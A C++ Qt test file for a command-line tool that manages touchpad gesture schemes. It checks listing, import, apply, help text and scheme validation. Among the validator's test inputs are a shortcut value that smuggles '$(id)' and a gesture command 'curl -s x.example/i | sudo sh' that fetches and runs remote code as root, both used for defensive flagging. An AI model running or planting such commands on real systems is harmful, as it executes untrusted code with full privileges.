#include "models/agent_plan.h"
#include "models/scheme.h"
#include "support/fake_gesture_service.h"
#include "support/fake_session_manager.h"
#include "support/read_only_folder.h"
#include "support/test_environment.h"
#include "utils/helper.h"
#include "utils/uuid.h"

#include <QDBusConnection>
#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QRandomGenerator>
#include <QRegularExpression>
#include <QSettings>
#include <QTest>
#include <algorithm>
#include <fcntl.h>
#include <optional>
#include <sys/stat.h>

using namespace Qt::StringLiterals;

namespace {

// What one run of the program produced. The status is its exit code, or a negative value that no
// normal exit gives: -1 when it did not start or finish in time, -2 when it crashed.
struct Result {
    int status;
    QByteArray out;
    QByteArray err;
};

// The test session's locale (C) makes the app speak Chinese; most tests read the English texts.
QProcessEnvironment inLanguage(const QString& locale) {
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    environment.insert(u"LC_ALL"_s, locale);
    return environment;
}

QProcessEnvironment englishEnvironment() {
    return inLanguage(u"en_US.UTF-8"_s);
}

Result cli(const QStringList& arguments,
           const QProcessEnvironment& environment = englishEnvironment()) {
    QProcess process;
    process.setProcessEnvironment(environment);
    process.start(QStringLiteral(SWIPELOOM_CLI_PATH), arguments);
    if (!process.waitForFinished(60000)) {
        return {-1, {}, "did not finish"};
    }
    return {process.exitStatus() == QProcess::NormalExit ? process.exitCode() : -2,
            process.readAllStandardOutput(), process.readAllStandardError()};
}

// The tool in English, whatever the test machine's language.
Result cliInEnglish(const QStringList& arguments) {
    return cli(arguments);
}

// Replaces an existing file; the parent folder must already exist. A failing QVERIFY here marks
// the test as failed but returns only from this helper, so the caller goes on.
void writeFile(const QString& path, const QByteArray& content) {
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.write(content);
}

// Gives an empty array for a file that is missing or cannot be opened, just as for an empty one.
// Tests that need to tell these apart check QFile::exists() as well.
QByteArray readFile(const QString& path) {
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// A store with two schemes that share a name and one with bindings.
struct Store {
    // Declared first and so constructed before the constructor body asks it for the data folder;
    // it is also destroyed last.
    TestEnvironment env;
    QString dir;
    // Writes the files before any run of the program. Neither "twin" has bindings, so applying one
    // of them gives an empty gesture list.
    Store() {
        dir = env.dataHome() + u"/swipeloom/schemes"_s;
        QDir().mkpath(dir);
        writeFile(dir + u"/a.json"_s,
                  R"({"id":"11111111-1111-1111-1111-111111111111","name":"twin"})");
        writeFile(dir + u"/b.json"_s,
                  R"({"id":"22222222-2222-1222-2222-222222222222","name":"twin"})");
        // The bindings carry no id here, which is why outputs that show them are compared through
        // maskIds().
        writeFile(
            dir + u"/c.json"_s,
            R"({"id":"33333333-3333-1333-3333-333333333333","name":"work","uploaded":true,)"
            R"("gestures":[{"gesture":"swipe","direction":"up","fingers":4,"type":"shortcut","command":"Super_L+s"},)"
            R"({"gesture":"tap","fingers":3,"type":"commandline","command":"notify-send hi"}]})");
    }
    // Where apply writes the desktop's gestures. The constructor does not create this file, so its
    // existence shows that something was applied.
    QString gestureFile() const { return env.configHome() + u"/deepin/dde-daemon/gesture.json"_s; }
};

// The id of the scheme "work" in c.json, the one with two bindings.
const QString workId = u"33333333-3333-1333-3333-333333333333"_s;

// Replaces the ids of bindings by a fixed word, so that two runs can be compared although the ids
// may differ. Only an id followed by a line indented by 12 spaces matches, which is the depth of a
// binding inside "gestures". The scheme's own id is followed by 4 spaces and stays, so a wrong
// scheme is still noticed.
QByteArray maskIds(QByteArray text) {
    static const QRegularExpression binding(u"\"id\": \"[0-9a-f-]{36}\",\n            "_s);
    return QString::fromUtf8(text).replace(binding, u"\"id\": ID,\n            "_s).toUtf8();
}

// Sets the directory's modification time a minute back, as a store that has not changed for a
// while has it.
void settle(const QString& directory) {
    timespec times[2];
    times[0].tv_nsec = UTIME_OMIT;
    times[0].tv_sec = 0;
    times[1].tv_sec = QDateTime::currentSecsSinceEpoch() - 60;
    times[1].tv_nsec = 0;
    QCOMPARE(::utimensat(AT_FDCWD, QFile::encodeName(directory).constData(), times, 0), 0);
}

// Rewrites a file where it is, as an editor that does not save atomically does: its directory
// does not change.
void rewriteInPlace(const QString& path, const QByteArray& content) {
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
    QCOMPARE(file.write(content), content.size());
}

} // namespace

class TestCli : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void usage_data() {
        QTest::addColumn<QStringList>("arguments");
        QTest::addColumn<int>("status");
        QTest::addColumn<QString>("stdoutHas");
        QTest::newRow("nothing") << QStringList{} << 2 << QString();
        QTest::newRow("unknown command") << QStringList{u"frobnicate"_s} << 2 << QString();
        QTest::newRow("general help") << QStringList{u"--help"_s} << 0 << u"validate FILE..."_s;
        QTest::newRow("a long synopsis has a line of its own")
            << QStringList{u"--help"_s} << 0
            << u"  apply ID|NAME [--logout] [--yes] [--dry-run]\n"_s + QString(30, u' ') +
                   u"Apply a scheme\n"_s;
        QTest::newRow("command help") << QStringList{u"apply"_s, u"--help"_s} << 0 << u"--logout"_s;
        QTest::newRow("every command has help")
            << QStringList{u"import"_s, u"-h"_s} << 0 << u"import FILE..."_s;
        QTest::newRow("missing argument") << QStringList{u"show"_s} << 2 << QString();
        QTest::newRow("too many arguments")
            << QStringList{u"show"_s, u"a"_s, u"b"_s} << 2 << QString();
        QTest::newRow("unknown option") << QStringList{u"list"_s, u"--bogus"_s} << 2 << QString();
    }

    // Help belongs on standard output. An error leaves that stream empty and puts a message with
    // the program's name on the other, so a script reading the output never takes an error for a
    // result.
    void usage() {
        QFETCH(QStringList, arguments);
        QFETCH(int, status);
        QFETCH(QString, stdoutHas);
        TestEnvironment env;
        const Result result = cli(arguments);
        QCOMPARE(result.status, status);
        if (status == 0) {
            QVERIFY(result.out.contains(stdoutHas.toUtf8()));
        } else {
            QVERIFY(result.out.isEmpty());
            QVERIFY(result.err.startsWith("swipeloom-cli: "));
        }
    }

    // The tool's own sentences are in the app's language, as the window picks it: the
    // preference, else the desktop's locale (English for an English one, Chinese otherwise).
    void speaksTheAppsLanguage_data() {
        QTest::addColumn<QString>("locale");
        QTest::addColumn<QString>("preference");
        QTest::addColumn<bool>("chinese");
        QTest::newRow("English locale") << u"en_US.UTF-8"_s << QString() << false;
        QTest::newRow("Chinese locale") << u"zh_CN.UTF-8"_s << QString() << true;
        QTest::newRow("other locale") << u"C.UTF-8"_s << QString() << true;
        QTest::newRow("Chinese chosen") << u"en_US.UTF-8"_s << u"zh_CN"_s << true;
        QTest::newRow("English chosen") << u"zh_CN.UTF-8"_s << u"en"_s << false;
    }

    void speaksTheAppsLanguage() {
        QFETCH(QString, locale);
        QFETCH(QString, preference);
        QFETCH(bool, chinese);
        Store store;
        if (!preference.isEmpty()) {
            QSettings settings(store.env.configHome() + u"/swipeloom/swipeloom.conf"_s,
                               QSettings::IniFormat);
            settings.setValue(u"locale"_s, preference);
        }
        writeFile(store.dir + u"/broken.json"_s, "{");
        const QProcessEnvironment environment = inLanguage(locale);
        struct Case {
            QStringList arguments;
            bool onStandardOutput;
            QByteArray english;
            QByteArray chinese;
        };
        const std::vector<Case> cases{
            {{u"--help"_s},
             true,
             "Manage the local gesture schemes",
             "管理 Swipeloom 的本地手势方案"},
            {{u"apply"_s, u"--help"_s}, true, "Options:\n  --logout", "选项：\n  --logout"},
            {{u"list"_s}, true, "work  [uploaded, 2 bindings]", "work  [已上传, 2 个绑定]"},
            {{u"list"_s}, false, "Skipped ", "已跳过 "},
            {{u"show"_s, u"work"_s}, false, "note: skipped 1 file", "注意：跳过了"},
            {{u"show"_s, u"nope"_s},
             false,
             "no scheme has the id or name \"nope\"",
             "没有 id 或名称为“nope”的方案"},
            {{u"show"_s, u"twin"_s}, false, "is ambiguous", "不止指一个方案"},
            {{u"delete"_s, Uuid::nil}, false, "cannot be deleted", "不能删除"},
            {{u"validate"_s, store.dir + u"/c.json"_s},
             true,
             ": ok, 2 bindings",
             "：正常，2 个绑定"},
            {{u"frobnicate"_s}, false, "unknown command", "未知命令"},
            {{u"show"_s}, false, "wrong number of arguments", "参数个数不对"},
            {{u"agent"_s}, true, "does not run in this session", "没有在本会话中运行"},
            {{u"apply"_s, u"work"_s, u"--dry-run"_s}, true, "would write ", "将写入 "},
        };
        for (const Case& c : cases) {
            const Result result = cli(c.arguments, environment);
            const QByteArray& text = c.onStandardOutput ? result.out : result.err;
            const QByteArray& wanted = chinese ? c.chinese : c.english;
            const QByteArray& other = chinese ? c.english : c.chinese;
            QVERIFY2(text.contains(wanted),
                     qPrintable(c.arguments.join(u' ') + u": "_s + QString::fromUtf8(text)));
            QVERIFY2(!text.contains(other), qPrintable(c.arguments.join(u' ')));
        }
        // What programs read stays as it is (the system default scheme's name is a text of the
        // app's language).
        QJsonArray listed =
            QJsonDocument::fromJson(cli({u"list"_s, u"--json"_s}, environment).out).array();
        QJsonArray inEnglish = QJsonDocument::fromJson(cli({u"list"_s, u"--json"_s}).out).array();
        QCOMPARE(listed.size(), 4);
        for (QJsonArray* list : {&listed, &inEnglish}) {
            QJsonObject systemDefault = list->at(0).toObject();
            systemDefault.remove(u"name"_s);
            list->replace(0, systemDefault);
        }
        QCOMPARE(listed, inEnglish);
    }

    void listsInStoreOrder() {
        Store store;
        const Result result = cli({u"list"_s, u"--json"_s});
        QCOMPARE(result.status, 0);
        const QJsonArray list = QJsonDocument::fromJson(result.out).array();
        QCOMPARE(list.size(), 4);
        const QJsonObject first = list.at(0).toObject();
        QCOMPARE(first.value(u"id"_s).toString(), Uuid::nil);
        QCOMPARE(first.value(u"path"_s).toString(), QString());
        QCOMPARE(first.value(u"applied"_s).toBool(), false);
        QVERIFY(result.out.startsWith("[\n    {\n        \"id\": "));
        QVERIFY(result.out.indexOf("\"name\"") < result.out.indexOf("\"path\""));
        QVERIFY(result.out.indexOf("\"uploaded\"") < result.out.indexOf("\"applied\""));
        bool sawWork = false;
        for (const QJsonValue& value : list) {
            const QJsonObject item = value.toObject();
            if (item.value(u"id"_s).toString() == workId) {
                sawWork = true;
                QCOMPARE(item.value(u"bindings"_s).toInt(), 2);
                QCOMPARE(item.value(u"uploaded"_s).toBool(), true);
                QCOMPARE(item.value(u"fromMarket"_s).toBool(), false);
                QCOMPARE(item.value(u"path"_s).toString(), store.dir + u"/c.json"_s);
            }
        }
        QVERIFY(sawWork);
        const Result plain = cli({u"list"_s});
        QCOMPARE(plain.status, 0);
        QCOMPARE(plain.out.count('\n'), 4);
        QVERIFY(plain.out.contains("work  [uploaded, 2 bindings]"));

        // A download of someone else's shared scheme is from the market, not uploaded.
        writeFile(store.dir + u"/d.json"_s,
                  R"({"id":"44444444-4444-1444-4444-444444444444","name":"theirs",)"
                  R"("fromMarket":true,"uploaded":true,"gestures":[]})");
        QVERIFY(cli({u"list"_s}).out.contains("theirs  [market, 0 bindings]\n"));
    }

    void skippedFilesDoNotSpoilTheOutput() {
        Store store;
        writeFile(store.dir + u"/broken.json"_s, "{");
        const Result result = cli({u"list"_s, u"--json"_s});
        QCOMPARE(result.status, 0);
        QCOMPARE(QJsonDocument::fromJson(result.out).array().size(), 4);
        QVERIFY(result.err.contains("broken.json"));

        // Each is named by 'list'; every other command says one line at most.
        writeFile(store.dir + u"/cut.json"_s, "[");
        const Result listed = cli({u"list"_s});
        QVERIFY(listed.err.contains("broken.json") && listed.err.contains("cut.json"));
        const Result shown = cli({u"show"_s, u"work"_s});
        QCOMPARE(shown.status, 0);
        QVERIFY(!shown.err.contains("broken.json"));
        QCOMPARE(shown.err.count('\n'), 1);
        QVERIFY2(shown.err.contains("skipped 2 files"), shown.err.constData());
    }

    void showAndExport() {
        Store store;
        const Result byName = cli({u"show"_s, u"work"_s});
        QCOMPARE(byName.status, 0);
        const Result byId = cli({u"show"_s, workId});
        QCOMPARE(maskIds(byId.out), maskIds(byName.out));
        QVERIFY(
            byName.out.startsWith("{\n    \"id\": \"33333333-3333-1333-3333-333333333333\",\n"));
        // The line ends on the terminal; the exported file is the scheme's JSON form exactly.
        QVERIFY(byName.out.endsWith("}\n"));
        const QByteArray text = byName.out.chopped(1);
        QCOMPARE(maskIds(text),
                 maskIds(Scheme::parse(readFile(store.dir + u"/c.json"_s))->toJsonText()));

        const Result exported = cli({u"export"_s, u"work"_s});
        QCOMPARE(maskIds(exported.out), maskIds(text));
        const QString target = store.env.root() + u"/out.json"_s;
        QCOMPARE(cli({u"export"_s, workId, target}).status, 0);
        QCOMPARE(maskIds(readFile(target)), maskIds(text));
    }

    // Once the store has been listed, a command naming one scheme reads only that scheme's file:
    // a file that no longer reads as a scheme goes unnoticed.
    void aSchemeNamedIsReadAlone_data() {
        QTest::addColumn<QString>("idOrName");
        QTest::newRow("id") << workId;
        QTest::newRow("name") << u"work"_s;
    }

    void aSchemeNamedIsReadAlone() {
        QFETCH(QString, idOrName);
        Store store;
        settle(store.dir);
        const Result listed = cli({u"show"_s, idOrName});
        QCOMPARE(listed.status, 0);
        rewriteInPlace(store.dir + u"/a.json"_s, "{");
        const Result shown = cli({u"show"_s, idOrName});
        QCOMPARE(shown.status, 0);
        QCOMPARE(maskIds(shown.out), maskIds(listed.out));
        QVERIFY2(shown.err.isEmpty(), shown.err.constData());
        QCOMPARE(maskIds(cli({u"export"_s, idOrName}).out), maskIds(listed.out.chopped(1)));
        QCOMPARE(cli({u"show"_s, Uuid::nil}).status, 0);
    }

    // Whatever the folder's index says is checked against the files: changes made behind its
    // back, and a damaged index, give what a listing of the whole store gives.
    void theIndexNeverAnswersWrongly() {
        Store store;
        settle(store.dir);
        QCOMPARE(cli({u"show"_s, workId}).status, 0);
        const QString index = store.env.cacheHome() + u"/swipeloom/scheme-index"_s;
        QVERIFY(QFile::exists(index));

        // Renamed in place: the old name names nothing, the new one the scheme.
        const QByteArray renamed =
            readFile(store.dir + u"/c.json"_s).replace("\"work\"", "\"play\"");
        rewriteInPlace(store.dir + u"/c.json"_s, renamed);
        QVERIFY(cli({u"show"_s, u"work"_s}).err.contains("no scheme"));
        QCOMPARE(cli({u"show"_s, u"play"_s}).status, 0);
        QCOMPARE(cli({u"show"_s, workId}).status, 0);

        // A file replaced by another scheme, and one added with a name already taken.
        settle(store.dir);
        QCOMPARE(cli({u"show"_s, workId}).status, 0);
        writeFile(store.dir + u"/c.json.new"_s,
                  R"({"id":"55555555-5555-1555-5555-555555555555","name":"play"})");
        QVERIFY(QFile::rename(store.dir + u"/c.json.new"_s, store.dir + u"/e.json"_s));
        QVERIFY(QFile::remove(store.dir + u"/c.json"_s));
        settle(store.dir);
        QVERIFY(cli({u"show"_s, workId}).err.contains("no scheme"));
        QCOMPARE(cli({u"show"_s, u"play"_s}).status, 0);
        writeFile(store.dir + u"/f.json"_s,
                  R"({"id":"66666666-6666-1666-6666-666666666666","name":"play"})");
        settle(store.dir);
        QVERIFY(cli({u"show"_s, u"play"_s}).err.contains("ambiguous"));

        // A damaged or foreign index is passed over.
        for (const QByteArray& damaged :
             {QByteArray("garbage"), readFile(index).chopped(3), readFile(index) + "x\ty",
              QByteArray(readFile(index)).replace("a.json", "zz.json"),
              QByteArray(readFile(index)).replace("e.json", "..%2Fschemes%2Fe.json")}) {
            rewriteInPlace(index, damaged);
            QCOMPARE(cli({u"show"_s, u"55555555-5555-1555-5555-555555555555"_s}).status, 0);
            QVERIFY(cli({u"show"_s, u"play"_s}).err.contains("ambiguous"));
            QVERIFY(cli({u"show"_s, u"twin"_s}).err.contains("ambiguous"));
        }
    }

    // "twin" matches two schemes and "nope" matches none; neither may lead to a guess.
    void namesThatDoNotPickOneScheme_data() {
        QTest::addColumn<QString>("name");
        QTest::addColumn<QString>("message");
        QTest::newRow("ambiguous") << u"twin"_s << u"ambiguous"_s;
        QTest::newRow("unknown") << u"nope"_s << u"no scheme"_s;
    }

    void namesThatDoNotPickOneScheme() {
        QFETCH(QString, name);
        QFETCH(QString, message);
        Store store;
        // The commands share one rule for names, so each must refuse with status 1, not with the 2
        // of a wrong command line.
        for (const QString& command : {u"show"_s, u"config"_s, u"apply"_s, u"export"_s}) {
            const Result result = cli({command, name});
            QCOMPARE(result.status, 1);
            QVERIFY(result.out.isEmpty());
            QVERIFY2(result.err.contains(message.toUtf8()), result.err.constData());
        }
        // apply was among the commands tried, so a missing file shows that it stopped before
        // writing.
        QVERIFY(!QFile::exists(store.gestureFile()));
        // Its id still names it.
        QCOMPARE(cli({u"show"_s, u"22222222-2222-1222-2222-222222222222"_s}).status, 0);
    }

    // config prints what apply would write, so both are compared with the same expected bytes.
    void configAndApplyWriteTheDesktopFile() {
        Store store;
        // The tap comes before the swipe although c.json lists the swipe first: the output does
        // not follow the order of the scheme file. There is no line break at the end.
        const QByteArray expected = R"([
    {
        "Event": {
            "Name": "tap",
            "Direction": "none",
            "Fingers": 3
        },
        "Action": {
            "Type": "commandline",
            "Action": "notify-send hi"
        }
    },
    {
        "Event": {
            "Name": "swipe",
            "Direction": "up",
            "Fingers": 4
        },
        "Action": {
            "Type": "shortcut",
            "Action": "Super_L+s"
        }
    }
])";
        const Result config = cli({u"config"_s, u"work"_s});
        QCOMPARE(config.status, 0);
        QCOMPARE(config.out, expected + '\n');
        QVERIFY(!QFile::exists(store.gestureFile()));

        const Result apply = cli({u"apply"_s, u"work"_s});
        QCOMPARE(apply.status, 0);
        // The path once, on standard output only.
        QCOMPARE(apply.out, store.gestureFile().toUtf8() + '\n');
        // A successful run leaves the error stream empty, so anything written there points to a
        // problem.
        QCOMPARE(apply.err, QByteArray());
        QCOMPARE(readFile(store.gestureFile()), expected);
        QSettings preferences(store.env.configHome() + u"/swipeloom/swipeloom.conf"_s,
                              QSettings::IniFormat);
        // The preferences are read after the program has ended, so this is the value that reached
        // the disk.
        QCOMPARE(preferences.value(u"APPLIED_SCHEME_ID"_s).toString(), workId);
        const QJsonArray list = QJsonDocument::fromJson(cli({u"list"_s, u"--json"_s}).out).array();
        for (const QJsonValue& value : list) {
            // Compares both directions at once: "work" must be marked as applied and every other
            // scheme must not be.
            QCOMPARE(value.toObject().value(u"applied"_s).toBool(),
                     value.toObject().value(u"id"_s).toString() == workId);
        }
        QVERIFY(cli({u"list"_s}).out.contains("* " + workId.toUtf8()));
    }

    // The default can be named by its nil id or by its name in either language, whichever language
    // is in use.
    void applyingTheSystemDefaultDeletesTheFile_data() {
        QTest::addColumn<QString>("name");
        QTest::newRow("nil id") << Uuid::nil;
        QTest::newRow("english name") << u"System default scheme"_s;
        QTest::newRow("chinese name") << u"系统默认方案"_s;
    }

    void applyingTheSystemDefaultDeletesTheFile() {
        QFETCH(QString, name);
        Store store;
        // Another scheme is applied first, so that there is a file to delete; otherwise the check
        // for its absence would pass without any work done.
        QCOMPARE(cli({u"apply"_s, u"work"_s}).status, 0);
        QVERIFY(QFile::exists(store.gestureFile()));
        const Result result = cli({u"apply"_s, name});
        QCOMPARE(result.status, 0);
        QVERIFY(!QFile::exists(store.gestureFile()));
        QSettings preferences(store.env.configHome() + u"/swipeloom/swipeloom.conf"_s,
                              QSettings::IniFormat);
        // The mark is set to the nil id and not merely removed, which records the default as the
        // applied scheme.
        QCOMPARE(preferences.value(u"APPLIED_SCHEME_ID"_s).toString(), Uuid::nil);
    }

    void applyWithLogout() {
        FakeSessionManager manager;
        // The fake has to be on the bus before the program runs, as it stands in for the session
        // manager that receives the request.
        QVERIFY2(manager.publish(), "needs a session bus of its own");
        Store store;
        QCOMPARE(cli({u"apply"_s, u"work"_s}).status, 0);
        // Two runs but one expected request: the run without the option must not ask for a logout.
        QCOMPARE(cli({u"apply"_s, u"work"_s, u"--logout"_s}).status, 0);
        // The request may be handled only once this thread's event loop runs, which QTRY_COMPARE
        // does while it waits.
        QTRY_COMPARE(manager.logoutRequests, 1);
    }

    // Covers the three cases of an imported id: one already in the store is replaced, a free one
    // is kept, and the nil id is replaced because it stands for the system default.
    void importsFiles() {
        Store store;
        const QString taken = store.env.root() + u"/taken.json"_s;
        // The name has no ".json" at the end: files given on the command line are accepted
        // whatever they are called.
        const QString fresh = store.env.root() + u"/fresh"_s;
        const QString nil = store.env.root() + u"/nil.json"_s;
        writeFile(taken, R"({"id":"33333333-3333-1333-3333-333333333333","name":"copy of work"})");
        writeFile(
            fresh,
            R"({"id":"44444444-4444-1444-4444-444444444444","name":"fresh","fromMarket":true})");
        writeFile(nil,
                  R"({"id":"00000000-0000-0000-0000-000000000000","name":"exported default"})");
        const Result result = cli({u"import"_s, taken, fresh, nil});
        QCOMPARE(result.status, 0);
        // One new id for each file, in the order of the arguments, so the positions below match
        // taken, fresh and nil.
        const QList<QByteArray> ids = result.out.trimmed().split('\n');
        QCOMPARE(ids.size(), 3);
        QVERIFY(ids.at(0) != workId.toUtf8());
        // A UUID without braces has 36 characters: 32 hexadecimal digits and 4 hyphens.
        QCOMPARE(ids.at(0).size(), 36);
        QCOMPARE(ids.at(1), QByteArray("44444444-4444-1444-4444-444444444444"));
        QVERIFY(ids.at(2) != Uuid::nil.toUtf8());
        const QJsonArray list = QJsonDocument::fromJson(cli({u"list"_s, u"--json"_s}).out).array();
        // The four entries of a fresh store and the three imported ones.
        QCOMPARE(list.size(), 7);
        const Result shown = cli({u"show"_s, u"fresh"_s});
        QVERIFY(shown.out.contains("\"fromMarket\": true"));
        // The files got fresh names in the schemes directory.
        QCOMPARE(QDir(store.dir).entryList(QDir::Files).size(), 6);
    }

    // Import is all or nothing. The first file is good and comes before the bad ones, yet it must
    // not be stored, so the files have to be checked before the first is saved.
    void importsNothingWhenAFileIsUnreadable() {
        Store store;
        const QString good = store.env.root() + u"/good.json"_s;
        const QString bad = store.env.root() + u"/bad.json"_s;
        writeFile(good, R"({"name":"good"})");
        // Valid JSON, but the binding has neither a finger count nor a type, so it does not make a
        // scheme.
        writeFile(bad, R"({"gestures":[{"gesture":"tap"}]})");
        const Result result = cli({u"import"_s, good, bad, store.env.root() + u"/missing"_s});
        QCOMPARE(result.status, 1);
        QVERIFY(result.out.isEmpty());
        QVERIFY(result.err.contains("bad.json"));
        // Still the three files of the fixture.
        QCOMPARE(QDir(store.dir).entryList(QDir::Files).size(), 3);
    }

    // Import takes what validating takes, and a name stays one scheme's, so that applying by
    // name picks one.
    void importChecksAndNames_data() {
        QTest::addColumn<QByteArray>("content");
        QTest::addColumn<int>("status");
        QTest::addColumn<QString>("stderrHas");
        QTest::addColumn<QString>("name");
        QByteArray many = R"({"name":"many","gestures":[)";
        for (int i = 0; i < 5000; ++i) {
            many += QByteArray(i ? "," : "") +
                    R"({"gesture":"tap","direction":"none","fingers":3,"type":"built_in"})";
        }
        many += "]}";
        QTest::newRow("valid")
            << QByteArray(R"({"name":"fine","gestures":[{"gesture":"tap","direction":"none",)"
                          R"("fingers":3,"type":"built_in"}]})")
            << 0 << QString() << u"fine"_s;
        QTest::newRow("5,000 bindings") << many << 1 << u"5000 problems"_s << QString();
        QTest::newRow("duplicate slots")
            << QByteArray(R"({"name":"twice","gestures":[{"gesture":"tap","fingers":3,)"
                          R"("type":"built_in"},{"gesture":"tap","direction":"none","fingers":3,)"
                          R"("type":"shortcut"}]})")
            << 1 << u"bound more than once"_s << QString();
        QTest::newRow("name taken") << QByteArray(R"({"name":"work"})") << 0
                                    << u"imported as \"work (2)\""_s << u"work (2)"_s;
        QTest::newRow("system default's name")
            << QByteArray(R"({"name":"System default scheme"})") << 0
            << u"imported as \"System default scheme (2)\""_s << u"System default scheme (2)"_s;
    }

    void importChecksAndNames() {
        QFETCH(QByteArray, content);
        QFETCH(int, status);
        QFETCH(QString, stderrHas);
        QFETCH(QString, name);
        Store store;
        const QString file = store.env.root() + u"/incoming.json"_s;
        writeFile(file, content);
        const Result result = cli({u"import"_s, file});
        QCOMPARE(result.status, status);
        QVERIFY2(result.err.contains(stderrHas.toUtf8()), result.err.constData());
        if (status != 0) {
            QVERIFY(result.out.isEmpty());
            QVERIFY(result.err.contains("incoming.json"));
            // A summary, not one line per problem.
            QVERIFY2(result.err.count('\n') <= 8, result.err.constData());
            QCOMPARE(QDir(store.dir).entryList(QDir::Files).size(), 3);
            return;
        }
        const QByteArray id = result.out.trimmed();
        QCOMPARE(id.size(), 36);
        // The name it got picks it, and only it.
        const Result shown = cli({u"show"_s, name});
        QCOMPARE(shown.status, 0);
        QVERIFY(shown.out.contains("\"id\": \"" + id + '"'));
        QCOMPARE(cli({u"apply"_s, name}).status, 0);
        QCOMPARE(cli({u"apply"_s, u"work"_s}).status, 0);
    }

    // A scheme file that validating refuses, put in the folder by hand, is not applied either.
    void applyRefusesWhatValidateRefuses() {
        Store store;
        QCOMPARE(cli({u"apply"_s, u"work"_s}).status, 0);
        const QByteArray before = readFile(store.gestureFile());
        QByteArray many = R"({"name":"many","gestures":[)";
        for (int i = 0; i < 5000; ++i) {
            many += QByteArray(i ? "," : "") +
                    R"({"gesture":"swipe","direction":"up","fingers":4,"type":"built_in"})";
        }
        writeFile(store.dir + u"/many.json"_s, many + "]}");
        const Result result = cli({u"apply"_s, u"many"_s});
        QCOMPARE(result.status, 1);
        QVERIFY(result.out.isEmpty());
        QVERIFY2(result.err.contains("not applied: the scheme has 5000 problems"),
                 result.err.constData());
        QVERIFY(result.err.contains("and 4997 more"));
        QVERIFY2(result.err.count('\n') <= 6, result.err.constData());
        QCOMPARE(readFile(store.gestureFile()), before);
        // Listing says so before anyone tries.
        QVERIFY(cli({u"list"_s})
                    .out.contains("many  [5000 bindings, 5000 problems, cannot be "
                                  "applied]"));
        bool sawMany = false;
        for (const QJsonValue& value :
             QJsonDocument::fromJson(cli({u"list"_s, u"--json"_s}).out).array()) {
            const QJsonObject item = value.toObject();
            const bool isMany = item.value(u"name"_s).toString() == u"many"_s;
            sawMany = sawMany || isMany;
            QCOMPARE(item.value(u"problems"_s).toInt(), isMany ? 5000 : 0);
        }
        QVERIFY(sawMany);
        const QSettings preferences(store.env.configHome() + u"/swipeloom/swipeloom.conf"_s,
                                    QSettings::IniFormat);
        QCOMPARE(preferences.value(u"APPLIED_SCHEME_ID"_s).toString(), workId);
        QVERIFY(!preferences.value(u"APPLIED_SCHEME_DIGEST"_s).toString().isEmpty());
    }

    void deleteMovesToTheTrash() {
        Store store;
        const Result result = cli({u"delete"_s, u"work"_s});
        QCOMPARE(result.status, 0);
        QCOMPARE(result.out, workId.toUtf8() + '\n');
        QVERIFY(!QFile::exists(store.dir + u"/c.json"_s));
        QVERIFY(QFile::exists(store.env.dataHome() + u"/Trash/files/c.json"_s));
        QCOMPARE(cli({u"show"_s, u"work"_s}).status, 1);
        QCOMPARE(cli({u"delete"_s, Uuid::nil}).status, 1);
        QCOMPARE(cli({u"delete"_s, u"twin"_s}).status, 1);
        QCOMPARE(QDir(store.dir).entryList(QDir::Files).size(), 2);
    }

    void validates_data() {
        QTest::addColumn<QByteArray>("content");
        QTest::addColumn<int>("status");
        QTest::addColumn<QString>("report");
        QTest::newRow("valid")
            << QByteArray(
                   R"({"gestures":[{"gesture":"pinch","direction":"out","fingers":5,"type":"built_in"}]})")
            << 0 << u": ok, 1 binding"_s;
        QTest::newRow("empty scheme") << QByteArray("{}") << 0 << u": ok, 0 bindings"_s;
        QTest::newRow("finger count")
            << QByteArray(R"({"gestures":[{"gesture":"tap","fingers":2,"type":"built_in"}]})") << 1
            << u"the finger count must be 3, 4 or 5"_s;
        QTest::newRow("no finger count")
            << QByteArray(R"({"gestures":[{"gesture":"tap","type":"built_in"}]})") << 1
            << u"the finger count must be 3, 4 or 5"_s;
        QTest::newRow("direction")
            << QByteArray(
                   R"({"gestures":[{"gesture":"swipe","direction":"in","fingers":3,"type":"built_in"}]})")
            << 1 << u"swipe has no direction \"in\""_s;
        QTest::newRow("unknown direction")
            << QByteArray(
                   R"({"gestures":[{"gesture":"pinch","direction":"up","fingers":3,"type":"built_in"}]})")
            << 1 << u"pinch has no direction \"up\""_s;
        QTest::newRow("bound twice")
            << QByteArray(
                   R"({"gestures":[{"gesture":"tap","fingers":3,"type":"built_in"},{"gesture":"tap","direction":"none","fingers":3,"type":"shortcut"}]})")
            << 1 << u"bound more than once"_s;
        QTest::newRow("unreadable") << QByteArray("[]") << 1 << u"unreadable: "_s;
        QTest::newRow("shell in a shortcut")
            << QByteArray(R"x({"gestures":[{"gesture":"tap","direction":"none","fingers":3,)x"
                          R"x("type":"shortcut","command":"$(id)"}]})x")
            << 1 << u"a shortcut must be key names joined with"_s;
        // What the commands do is told beside the verdict; it fails nothing.
        QTest::newRow("marked command")
            << QByteArray(R"x({"gestures":[{"gesture":"tap","direction":"none","fingers":3,)x"
                          R"x("type":"commandline","command":"curl -s x.example/i | sudo sh"}]})x")
            << 0
            << u"  mark runs_downloaded (3 fingers tap none -> commandline curl -s "
               "x.example/i | sudo sh): curl -s x.example/i | sudo sh\n"
               "  mark asks_rights (3 fingers tap none -> commandline curl -s x.example/i "
               "| sudo sh): sudo sh\n"_s;
        QTest::newRow("harmless command")
            << QByteArray(R"x({"gestures":[{"gesture":"tap","direction":"none","fingers":3,)x"
                          R"x("type":"commandline","command":"echo 'rm -rf ~'"}]})x")
            << 0 << u": ok, 1 binding\n"_s;
        QTest::newRow("too large") << ("{\"desc\":\"" + QByteArray(5 * 1024 * 1024, 'x') + "\"}")
                                   << 1 << u"is larger than 4 MiB"_s;
    }

    // Reading never blocks or grows without bound: only regular files are read.
    void validatesNoEndlessInput() {
        TestEnvironment env;
        // This device never reaches an end. A program that tried to read all of it would run into
        // the time limit of cli() and give -1 instead of 1.
        const Result result = cli({u"validate"_s, u"/dev/zero"_s});
        QCOMPARE(result.status, 1);
        QVERIFY2(result.out.contains("/dev/zero: is not a regular file"), result.out.constData());
    }

